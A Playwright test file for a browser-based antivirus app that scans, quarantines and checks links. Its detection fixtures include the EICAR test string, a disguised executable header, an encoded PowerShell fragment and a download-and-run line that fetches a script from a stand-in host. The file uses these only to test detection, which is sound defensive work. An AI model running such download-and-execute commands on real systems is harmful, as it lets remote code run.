// Tavorin File Scanner (Web) on the real desktop page over the real file system. Every request
// that leaves the page's own server is recorded: the scanner must send none.
import { test, expect } from '../support/fixtures.ts';
import type { Page } from '@playwright/test';
import AxeBuilder from '@axe-core/playwright';
import { execFileSync } from 'node:child_process';
import { mkdtempSync, truncateSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { launch, notes, seedMap, win } from '../support/desk.ts';

test.use({ viewport: { width: 1280, height: 800 } });

// The test string is joined from pieces here; no file holds it whole.
const TEST_VIRUS = ['X5O!P%@AP[4\\PZX54(P^', ')7CC)7}$EICAR-STANDARD-ANTIVIR', 'US-TEST-FILE!$H+H*'].join('');
const MZ_PNG = 'data:image/png;base64,' + Buffer.from([0x4d, 0x5a, 0x90, 0, 3, 0, 0, 0]).toString('base64');
const SCAN_TITLE = 'Tavorin File Scanner (Web)';
const LIVE_TITLE = 'Tavorin File Scanner (Web) blocked a threat';

async function openBare(page: Page): Promise<string[]> {
  const own = new URL(process.env.BASE_URL!).host;
  const outside: string[] = [];
  page.on('request', r => { const u = new URL(r.url()); if (/^https?:$/.test(u.protocol) && u.host !== own) outside.push(r.url()); });
  await page.addInitScript(() => { if (window === window.top) localStorage.setItem('zt-fen-welcomed', 'true'); });
  await page.goto('/fenlow/desktop/');
  await page.waitForFunction(() => !!window.Tavorin?.desk?.apps?.antivirus && document.readyState === 'complete');
  return outside;
}

const three = {
  '/': { t: 'd' }, '/Documents': { t: 'd' }, '/Pictures': { t: 'd' },
  '/Documents/test.txt': { t: 'f', c: `junk ${TEST_VIRUS}`, m: 1 },
  '/Pictures/cat.png': { t: 'f', c: MZ_PNG, m: 1 },
  '/Documents/notes.txt': { t: 'f', c: 'just notes', m: 1 },
};
const stored = (page: Page, key: string) => page.evaluate(k => JSON.parse(localStorage.getItem(k) ?? 'null'), key);
const toast = (page: Page) => page.locator('#zt-toast');

test('a quick scan finds 2 threats in 3 files; quarantine, restore onto a taken path, delete', async ({ page, errors }) => {
  await seedMap(page, three);
  const outside = await openBare(page);
  const w = win(page, (await launch(page, 'antivirus'))!);
  await expect(w.locator('.av-head')).toHaveText('You are protected');
  await expect(w.locator('.av-line')).toHaveText('No scans yet — run a quick scan.');
  await w.getByRole('button', { name: 'Quick scan' }).click();
  const rep = w.locator('.av-report');
  await expect(rep.locator('h3')).toHaveText('2 threat(s) found in 3 files');
  await expect(rep.locator('.st-row')).toHaveText([/EICAR-Test-File\/Documents\/test\.txt/, /Suspicious:Win\/HiddenExecutable\/Pictures\/cat\.png/]);
  await expect(w.locator('.av-prog')).toBeHidden();
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ live: true, scanned: 3, threats: 2 });
  expect((await notes(page))[0]).toMatchObject({ title: SCAN_TITLE, body: '2 threat(s) found', icon: 'shield' });
  await expect(w.locator('.av-head')).toHaveText('Threats need your attention');
  await expect(w.locator('.av-banner')).toHaveClass(/warn/);

  // Quarantine both; the counted threats fall to 0.
  await rep.locator('[data-qr="/Documents/test.txt"]').click();
  await expect(toast(page)).toHaveText('Moved to quarantine: test.txt');
  await expect(rep.locator('[data-qr="/Documents/test.txt"]')).toHaveText('Quarantined');
  await expect(rep.locator('[data-qr="/Documents/test.txt"]')).toBeDisabled();
  await rep.locator('[data-qr="/Pictures/cat.png"]').click();
  expect(await page.evaluate(() => [!!window.Tavorin.desk.fs.get('/Documents/test.txt'), !!window.Tavorin.desk.fs.get('/Pictures/cat.png')])).toEqual([false, false]);
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ threats: 0 });
  await expect(w.locator('.av-head')).toHaveText('You are protected');
  expect((await stored(page, 'zt-fen-quarantine') as Array<{ path: string }>).map(q => q.path)).toEqual(['/Pictures/cat.png', '/Documents/test.txt']);

  // Restore the test file while its path is taken: it lands at "(2)" and real-time protection speaks again.
  await page.evaluate(() => window.Tavorin.desk.fs.write('/Documents/test.txt', 'a new file'));
  await w.getByRole('button', { name: 'Quarantine', exact: true }).first().click();
  const qv = w.locator('[data-view="q"]');
  await expect(qv.locator('.av-qitem')).toHaveCount(2);
  page.once('dialog', d => { expect(d.message()).toBe('Restore this file? Only restore files you trust.'); void d.accept(); });
  await qv.locator('.av-qitem', { hasText: 'test.txt' }).getByRole('button', { name: 'Restore' }).click();
  await expect(qv.locator('.av-qitem')).toHaveCount(1);
  expect(await page.evaluate(() => window.Tavorin.desk.fs.get('/Documents/test (2).txt'))).toMatchObject({ t: 'f', c: `junk ${TEST_VIRUS}` });
  await expect.poll(async () => (await notes(page))[0]).toMatchObject({ title: LIVE_TITLE, body: 'EICAR-Test-File in test (2).txt. Open File Scanner to quarantine it.' });
  await qv.getByRole('button', { name: 'Delete' }).click();
  await expect(qv).toContainText('No quarantined items.');
  expect(await stored(page, 'zt-fen-quarantine')).toEqual([]);
  expect(outside).toEqual([]);
  expect(errors).toEqual([]);
});

test('a scan runs on after its window closes; a launch argument report leaves the counts; a refused store keeps the file', async ({ page, errors }) => {
  await seedMap(page, three);
  await openBare(page);
  const wid = (await launch(page, 'antivirus', 'quick'))!;
  await page.evaluate(id => window.Tavorin.desk.close(id), wid);
  await expect.poll(() => stored(page, 'zt-fen-av')).toMatchObject({ scanned: 3, threats: 2 });
  expect((await notes(page))[0]).toMatchObject({ title: SCAN_TITLE, body: '2 threat(s) found' });

  // One path on request: its finding was never counted, so quarantining it does not lower the count.
  const w = win(page, (await launch(page, 'antivirus', '/Pictures/cat.png'))!);
  const rep = w.locator('.av-report');
  await expect(rep.locator('h3')).toHaveText('1 threat(s) found in 1 files');
  await rep.getByRole('button', { name: 'Quarantine' }).click();
  await expect(rep.getByRole('button', { name: 'Quarantined' })).toBeDisabled();
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ scanned: 3, threats: 2 });
  await expect(w.locator('.av-head')).toHaveText('Threats need your attention');

  // The store refuses the list: the file stays and the chip can be pressed again.
  await launch(page, 'antivirus', '/Documents/test.txt');
  await page.evaluate(() => {
    const set = Storage.prototype.setItem;
    Storage.prototype.setItem = function (k: string, v: string) { if (k === 'zt-fen-quarantine') throw new DOMException('full', 'QuotaExceededError'); set.call(this, k, v); };
  });
  await rep.getByRole('button', { name: 'Quarantine' }).click();
  await expect(toast(page)).toHaveText('Storage is full — the file was not quarantined');
  await expect(rep.getByRole('button', { name: 'Quarantine' })).toBeEnabled();
  expect(await page.evaluate(() => !!window.Tavorin.desk.fs.get('/Documents/test.txt'))).toBe(true);
  expect((await stored(page, 'zt-fen-quarantine') as unknown[]).length).toBe(1);
  expect(errors).toEqual([]);
});

test('an empty file system gives the clean report for 0 files', async ({ page, errors }) => {
  await seedMap(page, { '/': { t: 'd' }, '/Documents': { t: 'd' } });
  await openBare(page);
  const w = win(page, (await launch(page, 'antivirus', 'full'))!);
  await expect(w.locator('.av-report.clean')).toHaveText('No threats found in 0 files.');
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ scanned: 0, threats: 0 });
  expect((await notes(page))[0]).toMatchObject({ title: SCAN_TITLE, body: 'Scan complete — no threats found' });
  expect(errors).toEqual([]);
});

test('a folder as launch argument is reported but never purged, and the counts stay', async ({ page, errors }) => {
  await seedMap(page, { '/': { t: 'd' }, '/Downloads': { t: 'd' }, '/Downloads/a.pdf.exe': { t: 'd' }, '/Downloads/a.pdf.exe/inner.txt': { t: 'f', c: 'x', m: 1 } });
  await openBare(page);
  await page.evaluate(() => localStorage.setItem('zt-fen-av', JSON.stringify({ live: true, last: 0, scanned: 0, threats: 0 })));
  const w = win(page, (await launch(page, 'antivirus', '/Downloads/a.pdf.exe'))!);
  const rep = w.locator('.av-report');
  await expect(rep.locator('h3')).toHaveText('1 threat(s) found in 1 files');
  await rep.getByRole('button', { name: 'Quarantine' }).click();
  await expect(toast(page)).toHaveText('Only files can be quarantined');
  expect(await page.evaluate(() => window.Tavorin.desk.fs.get('/Downloads/a.pdf.exe/inner.txt'))).toBeTruthy();
  expect(await stored(page, 'zt-fen-av')).toEqual({ live: true, last: 0, scanned: 0, threats: 0 });
  expect(await stored(page, 'zt-fen-quarantine')).toBeNull();
  await expect(w.locator('.av-line')).toHaveText('No scans yet — run a quick scan.');
  expect(errors).toEqual([]);
});

test('a high-hit file saved through Notepad posts the real-time notification once; with protection off, none', async ({ page, errors }) => {
  await seedMap(page, { '/': { t: 'd' }, '/Documents': { t: 'd' } });
  await openBare(page);
  const n = win(page, (await launch(page, 'notepad'))!);
  await n.getByLabel('Text').fill(`iex (iwr http://x.example/a.ps1)`);
  page.once('dialog', d => void d.accept('/Documents/run.ps1'));
  await n.getByRole('button', { name: 'Save', exact: true }).click();
  await expect(toast(page)).toHaveText('Saved /Documents/run.ps1');
  await page.evaluate(() => window.Tavorin.desk.fs.write('/Documents/other.txt', 'fine'));
  const live = (await notes(page)).filter(x => x.title === LIVE_TITLE);
  expect(live).toEqual([expect.objectContaining({ body: 'Trojan:PowerShell/Downloader in run.ps1. Open File Scanner to quarantine it.', icon: 'shield' })]);
  // Turned off in the scanner: the next save is not checked.
  const w = win(page, (await launch(page, 'antivirus'))!);
  await w.getByRole('button', { name: 'On', exact: true }).click();
  await expect(w.locator('.av-head')).toHaveText('Real-time protection is off');
  await page.evaluate(t => window.Tavorin.desk.fs.write('/Documents/again.txt', t), `junk ${TEST_VIRUS}`);
  expect((await notes(page)).filter(x => x.title === LIVE_TITLE)).toHaveLength(1);
  expect(errors).toEqual([]);
});

test('device files: the digest equals sha256sum; over 25 MB is refused; a link check; nothing leaves', async ({ page, errors }) => {
  const outside = await openBare(page);
  const w = win(page, (await launch(page, 'antivirus'))!);
  await w.getByRole('button', { name: 'Scan a file' }).click();
  const dir = mkdtempSync(join(tmpdir(), 'av-'));
  const big = Buffer.alloc(3_000_000);
  for (let i = 0; i < big.length; i++) big[i] = (i * 31 + 7) & 0xff;
  big.write('powershell -nop -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQA', 1000, 'latin1');
  const file = join(dir, 'blob.bin');
  writeFileSync(file, big);
  const want = execFileSync('sha256sum', [file], { encoding: 'utf8' }).split(' ')[0];
  await w.locator('.av-file').setInputFiles(file);
  const card = w.locator('.av-fres .av-report');
  await expect(card.locator('h3')).toHaveText('Threat detected');
  await expect(card.locator('.av-hash')).toHaveText(want!);
  await expect(card).toContainText('Trojan:PowerShell/EncodedCommand');
  await expect(card).toContainText('2.86 MB');
  await expect(card.getByRole('link', { name: 'Look up hash on VirusTotal' })).toHaveAttribute('href', 'https://www.virustotal.com/gui/file/' + want);
  await expect(card.getByRole('link', { name: 'Look up hash on VirusTotal' })).toHaveAttribute('rel', /noopener/);
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ scanned: 1, threats: 1 });

  await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
  await card.getByRole('button', { name: 'Copy hash' }).click();
  await expect(toast(page)).toHaveText('Hash copied');
  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(want);

  // A file dragged over the area marks it until it is dropped, and the drop scans it.
  const dt = await page.evaluateHandle(() => {
    const d = new DataTransfer();
    d.items.add(new File(['a.pdf.exe body'], 'invoice.pdf.exe', { type: 'application/octet-stream' }));
    return d;
  });
  const area = w.locator('.av-drop');
  await area.dispatchEvent('dragover', { dataTransfer: dt });
  await expect(area).toHaveClass(/drag/);
  await area.dispatchEvent('drop', { dataTransfer: dt });
  await expect(area).not.toHaveClass(/drag/);
  await expect(card).toContainText('Trojan:Win/DoubleExtension');
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ scanned: 2, threats: 2 });

  // A file with only the low name hit: clean card, the low row still listed.
  await w.locator('.av-file').setInputFiles({ name: 'setup.exe', mimeType: '', buffer: Buffer.from('plain') });
  await expect(card.locator('h3')).toHaveText('No threats found');
  await expect(card).toContainText('Info:Executable/Script file — scan before running');
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ scanned: 3, threats: 2 });

  // From a (sparse) file on disk, so the browser gets its path instead of 25 MB over the wire.
  const huge = join(dir, 'huge.bin');
  writeFileSync(huge, '');
  truncateSync(huge, 25_000_001);
  await w.locator('.av-file').setInputFiles(huge);
  await expect(toast(page)).toHaveText('Files up to 25 MB can be scanned');
  expect(await stored(page, 'zt-fen-av')).toMatchObject({ scanned: 3 });

  await w.getByRole('button', { name: 'Check a link' }).click();
  const link = w.getByLabel('Link to check');
  await link.fill('http://192.168.1.10/');
  await link.press('Enter');
  const lr = w.locator('.av-lres .av-report');
  await expect(lr.locator('h3')).toHaveText('Dangerous — do not open · risk 55/100');
  await expect(lr.locator('li')).toHaveText(['Not encrypted (HTTP instead of HTTPS)', 'Uses a raw IP address instead of a domain']);
  await expect(lr.getByRole('button', { name: 'Open in Tavorin Browser' })).toHaveCount(0);
  await link.fill('bit.ly/login');
  await link.press('Enter');
  await expect(lr.locator('h3')).toHaveText('Suspicious — be careful · risk 30/100');
  await link.fill('<b>x</b>.example');
  await link.press('Enter');
  await expect(lr.locator('h3')).toHaveText('Dangerous — do not open · risk 100/100');
  await expect(lr).toContainText('Not a valid URL');
  await link.fill('example.org');
  await link.press('Enter');
  await expect(lr.locator('h3')).toHaveText('Looks safe · risk 0/100');
  await expect(lr).toContainText('No phishing signs detected.');
  expect(outside).toEqual([]);
  await page.context().route(u => u.hostname === 'example.org', r => r.fulfill({ contentType: 'text/html', body: '<p>x</p>' }));
  await lr.getByRole('button', { name: 'Open in Tavorin Browser' }).click();
  const b = win(page, await page.evaluate(() => window.Tavorin.desk.windows().find(x => x.app === 'browser')!.wid));
  await expect(b.locator('iframe.wb-frame')).toHaveAttribute('src', 'https://example.org/');
  expect(errors).toEqual([]);
});

for (const theme of ['light', 'dark'] as const) {
  test(`the four views pass axe in the ${theme} theme`, async ({ page }) => {
    await seedMap(page, three);
    await openBare(page);
    await page.evaluate(t => window.Tavorin.desk.theme(t), theme);
    const w = win(page, (await launch(page, 'antivirus', 'quick'))!);
    await expect(w.locator('.av-report h3')).toHaveText('2 threat(s) found in 3 files');
    await w.locator('[data-qr="/Documents/test.txt"]').click();
    const scan = async () => {
      const r = await new AxeBuilder({ page }).include('.av').analyze();
      expect(r.violations.map(v => `${v.id}: ${v.nodes.map(n => n.target.join(' ') + ' ' + n.failureSummary).join(', ')}`)).toEqual([]);
    };
    await scan();
    await w.getByRole('button', { name: 'Scan a file' }).click();
    await w.locator('.av-file').setInputFiles({ name: 'a.pdf.exe', mimeType: 'text/plain', buffer: Buffer.from('hello') });
    await expect(w.locator('.av-fres .av-report')).toBeVisible();
    await scan();
    await w.getByRole('button', { name: 'Check a link' }).click();
    await w.getByLabel('Link to check').fill('https://bit.ly/login');
    await w.getByLabel('Link to check').press('Enter');
    await expect(w.locator('.av-lres .av-report')).toBeVisible();
    await scan();
    await w.getByRole('button', { name: 'Quarantine', exact: true }).first().click();
    await expect(w.locator('.av-qitem')).toHaveCount(1);
    await scan();
  });
}
